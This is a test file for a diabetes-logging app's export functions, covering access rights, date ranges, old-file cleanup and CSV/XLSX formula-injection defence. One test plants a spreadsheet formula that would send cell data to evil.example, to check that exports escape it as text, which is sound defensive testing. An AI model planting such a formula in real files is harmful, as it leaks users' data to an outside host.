// @vitest-environment node
import { copyFileSync, mkdirSync } from 'node:fs';
import { join } from 'node:path';
import ExcelJS from 'exceljs';
import Papa from 'papaparse';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { CloudHandle } from '../../src/platform/cloud/types';
import { connectClient, startTestServer, type TestServer } from '../../server/testing';

let test: TestServer;
const clients: ReturnType<typeof connectClient>[] = [];
let seq = 0;

beforeAll(async () => {
  test = await startTestServer();
  mkdirSync(join(test.dir, 'web', 'fonts'));
  for (const f of ['DejaVuSansCondensed.ttf', 'DejaVuSansCondensed-Bold.ttf'])
    copyFileSync(join('public', 'fonts', f), join(test.dir, 'web', 'fonts', f));
});
afterAll(async () => {
  for (const c of clients) c.close();
  await test.close();
});

async function user(): Promise<{ fb: CloudHandle; uid: string }> {
  const c = connectClient(test.server);
  clients.push(c);
  const { user } = await c.handle.auth().createUserWithEmailAndPassword(`x${++seq}@example.com`, 'secret-1');
  return { fb: c.handle, uid: user.uid };
}

const call = async (fb: CloudHandle, name: string, data: unknown) =>
  ((await fb.functions().httpsCallable(name)(data)) as { data: Record<string, string> }).data;
const code = (p: Promise<unknown>) =>
  p.then(
    () => 'ok',
    (e: { code?: string }) => e.code ?? 'error',
  );

const T0 = Date.UTC(2024, 2, 1, 9, 30) / 1000;
const iso = (s: number) => new Date(s * 1000).toISOString();
const DAY = 86_400;

async function owner() {
  const u = await user();
  await u.fb
    .database()
    .ref(`events/${u.uid}`)
    .set({
      g1: { type: 'glucose', timestamp: T0, value: 5.5 },
      g2: { type: 'glucose', timestamp: T0 + DAY, value: 10 },
      gone: { type: 'glucose', timestamp: T0 + 2 * DAY, value: 7, deleted: true },
      m1: {
        type: 'meal',
        timestamp: T0 + 3 * DAY,
        foods: [
          {
            id: 'f',
            text: '=HYPERLINK("x")',
            amount: 2,
            unit: 'slice',
            weights: 30,
            details: { carbohydrate: 50 },
          },
        ],
      },
    });
  return u;
}

const range = (from: number, to: number, more: object = {}) => ({
  date: iso(from),
  endData: iso(to),
  name: 'Zoë Ő',
  ...more,
});

describe('export rights', () => {
  type Grant = 'owner' | 'read' | 'noRead' | 'pending' | 'stranger' | 'signedOut';
  it.each<[Grant, string]>([
    ['owner', 'ok'],
    ['read', 'ok'],
    ['noRead', 'permission-denied'],
    ['pending', 'permission-denied'],
    ['stranger', 'permission-denied'],
    ['signedOut', 'unauthenticated'],
  ])(
    'a caller who is %s gets %s from every export',
    async (grant, expected) => {
      const A = await owner();
      const B = await user();
      if (grant === 'read' || grant === 'noRead' || grant === 'pending') {
        await call(B.fb, 'requestConnection', { uidOther: A.uid });
        if (grant !== 'pending') await call(A.fb, 'acceptConnection', { uidOther: B.uid });
        if (grant === 'read')
          await A.fb.database().ref(`connections/${A.uid}/${B.uid}`).update({ eventRead: true });
      }
      const caller = grant === 'owner' ? A.fb : B.fb;
      if (grant === 'signedOut') await B.fb.auth().signOut();
      const body = { uid: A.uid, ...range(T0 - DAY, T0 + 5 * DAY, { type: 'csv' }) };
      const outcomes = [];
      for (const name of ['createExport', 'exportToMedtronicXlsx', 'exportToCsv', 'exportToCsvFood'])
        outcomes.push(await code(call(caller, name, body)));
      expect(outcomes).toEqual([expected, expected, expected, expected]);
      // The first export starts the worker thread that writes the files.
    },
    20_000,
  );

  it('the PDF lies where only its caller reads it', async () => {
    const A = await owner();
    const B = await user();
    const { destination } = await call(A.fb, 'createExport', { uid: A.uid, ...range(T0, T0 + DAY) });
    expect(destination).toMatch(new RegExp(`^exports/${A.uid}/\\d+-[0-9a-f]+\\.pdf$`));
    const url = await A.fb.storage().ref(destination).getDownloadURL();
    const bytes = new Uint8Array(await (await fetch(url)).arrayBuffer());
    expect(new TextDecoder().decode(bytes.slice(0, 5))).toBe('%PDF-');
    expect(await code(B.fb.storage().ref(destination).getDownloadURL())).toBe('permission-denied');
  });
});

describe('export ranges and files', () => {
  it.each<[string, object, number, number]>([
    ['"all data" runs from the oldest event to 3 days from now', { all: true }, T0, -1],
    ['a start before the oldest event moves to it', {}, T0, T0 + 10 * DAY],
  ])('PDF: %s', async (_name, more, from, to) => {
    const A = await owner();
    const before = Date.now();
    const data = await call(A.fb, 'createExport', {
      uid: A.uid,
      ...range(T0 - 30 * DAY, T0 + 10 * DAY, more),
    });
    expect(data.date).toBe(iso(from));
    if (to > 0) expect(data.endData).toBe(iso(to));
    else {
      const end = Date.parse(data.endData);
      expect(end).toBeGreaterThanOrEqual(before + 3 * DAY * 1000);
      expect(end).toBeLessThanOrEqual(Date.now() + 3 * DAY * 1000);
    }
  });

  it('the device-maker spreadsheet keeps a picked start and gives mg/dL rows', async () => {
    const A = await owner();
    const data = await call(A.fb, 'exportToMedtronicXlsx', {
      uid: A.uid,
      ...range(T0 - 30 * DAY, T0 + 10 * DAY),
    });
    expect(data.date).toBe(iso(T0 - 30 * DAY));
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(Buffer.from(data.base64, 'base64') as never);
    const rows = book.worksheets[0].getSheetValues().slice(2) as unknown[][];
    expect(rows.map((r) => r.slice(1))).toEqual([
      [1, '2024/03/01', '09:30:00', 99],
      [2, '2024/03/02', '09:30:00', 180],
      [3, '2024/03/04', '09:30:00', undefined, undefined, 30],
    ]);
  });

  it.each<[string, object, number]>([
    ['the span only', {}, 1],
    ['"all data": the whole log', { all: true }, 3],
  ])('CSV of %s parses back to the events, deleted ones left out', async (_name, more, count) => {
    const A = await owner();
    const { base64 } = await call(A.fb, 'exportToCsv', {
      uid: A.uid,
      type: 'csv',
      ...range(T0 - 60, T0 + 60, more),
    });
    const parsed = Papa.parse<string[]>(Buffer.from(base64, 'base64').toString('utf8')).data;
    expect(parsed[0]).toEqual(['Time', 'Type', 'Value', 'Unit', 'Details']);
    expect(parsed.slice(1, 2)).toEqual([[iso(T0), 'glucose', '5.5', 'mmol/L', '']]);
    expect(parsed.length - 1).toBe(count);
  });

  it('a food text that starts like a formula is written as text, in CSV and in XLSX', async () => {
    const A = await owner();
    const body = { uid: A.uid, ...range(T0, T0 + 5 * DAY) };
    const csv = await call(A.fb, 'exportToCsvFood', { ...body, type: 'csv' });
    const rows = Papa.parse<string[]>(Buffer.from(csv.base64, 'base64').toString('utf8')).data;
    expect(rows[1].slice(1, 6)).toEqual([`'=HYPERLINK("x")`, '2', 'slice', '60', '30']);
    const xlsx = await call(A.fb, 'exportToCsvFood', { ...body, type: 'xlsx' });
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(Buffer.from(xlsx.base64, 'base64') as never);
    const cell = book.worksheets[0].getCell('B2');
    expect([cell.type, cell.value]).toEqual([ExcelJS.ValueType.String, `'=HYPERLINK("x")`]);
  });

  it("an event's type, value and details that start like a formula are text in every file", async () => {
    const A = await user();
    const planted = '=HYPERLINK("http://evil.example/?"&A1,"x")';
    await A.fb.database().ref(`events/${A.uid}/x1`).set({ type: planted, timestamp: T0, value: '+1' });
    const body = { uid: A.uid, ...range(T0 - DAY, T0 + DAY) };
    const csv = await call(A.fb, 'exportToCsv', { ...body, type: 'csv' });
    const rows = Papa.parse<string[]>(Buffer.from(csv.base64, 'base64').toString('utf8')).data;
    expect(rows[1].slice(1, 3)).toEqual([`'${planted}`, "'+1"]);
    const xlsx = await call(A.fb, 'exportToCsv', { ...body, type: 'xlsx' });
    const book = new ExcelJS.Workbook();
    await book.xlsx.load(Buffer.from(xlsx.base64, 'base64') as never);
    const cell = book.worksheets[0].getCell('B2');
    expect([cell.type, cell.value]).toEqual([ExcelJS.ValueType.String, `'${planted}`]);
  });

  it('a report older than a day, or of a name of no time, goes at the next export', async () => {
    const A = await owner();
    const old = `exports/${A.uid}/${Date.now() - 2 * 86_400_000}-ab.pdf`;
    const unnamed = `exports/${A.uid}/0a1b.pdf`;
    const fresh = `exports/${A.uid}/${Date.now() - 60_000}-cd.pdf`;
    for (const path of [old, unnamed, fresh])
      test.server.engine.admin.storage.put(path, new Uint8Array([1]), 'application/pdf');
    await call(A.fb, 'createExport', { uid: A.uid, ...range(T0, T0 + DAY) });
    const kept = test.server.engine.backend.files.list(`exports/${A.uid}/`);
    expect(kept).toContain(fresh);
    expect(kept).not.toContain(old);
    expect(kept).not.toContain(unnamed);
    expect(kept).toHaveLength(2);
  });

  it.each<[string, object]>([
    ['an end before the start', range(T0 + 60, T0)],
    ['a span of 60 s', range(T0, T0 + 60)],
    ['a start that is no date', { date: 'soon', endData: iso(T0) }],
  ])('refuses %s', async (_name, body) => {
    const A = await owner();
    expect(await code(call(A.fb, 'exportToCsv', { uid: A.uid, ...body }))).toBe('invalid-argument');
  });
});
